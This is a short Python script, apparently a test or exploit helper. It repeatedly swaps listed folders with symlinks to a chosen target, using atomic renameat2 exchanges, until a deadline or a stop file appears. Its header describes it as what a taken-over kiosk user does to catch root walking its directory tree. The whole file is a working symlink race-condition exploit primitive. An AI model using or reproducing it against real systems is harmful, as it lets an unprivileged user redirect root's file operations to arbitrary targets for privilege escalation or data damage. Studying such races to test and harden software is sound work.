# Swaps folders with links to a target, as fast as it can, until a deadline or a stop file: what a kiosk user
# taken over does to catch root walking its tree. Each pair is a folder and the link made beside it.
# usage: swap_race.py SECONDS STOPFILE TARGET PATH...
import ctypes
import os
import sys
import time

AT_FDCWD = -100
RENAME_EXCHANGE = 2
libc = ctypes.CDLL(None, use_errno=True)
deadline = time.monotonic() + float(sys.argv[1])
stop, target, paths = sys.argv[2], sys.argv[3], sys.argv[4:]
swaps = 0
while time.monotonic() < deadline and not os.path.exists(stop):
    for path in paths:
        link = os.path.join(os.path.dirname(path), ".swap-" + os.path.basename(path))
        if not os.path.lexists(link):
            try:
                os.symlink(target, link)
            except OSError:
                continue
        if libc.renameat2(AT_FDCWD, path.encode(), AT_FDCWD, link.encode(), RENAME_EXCHANGE) == 0:
            swaps += 1
print(swaps)
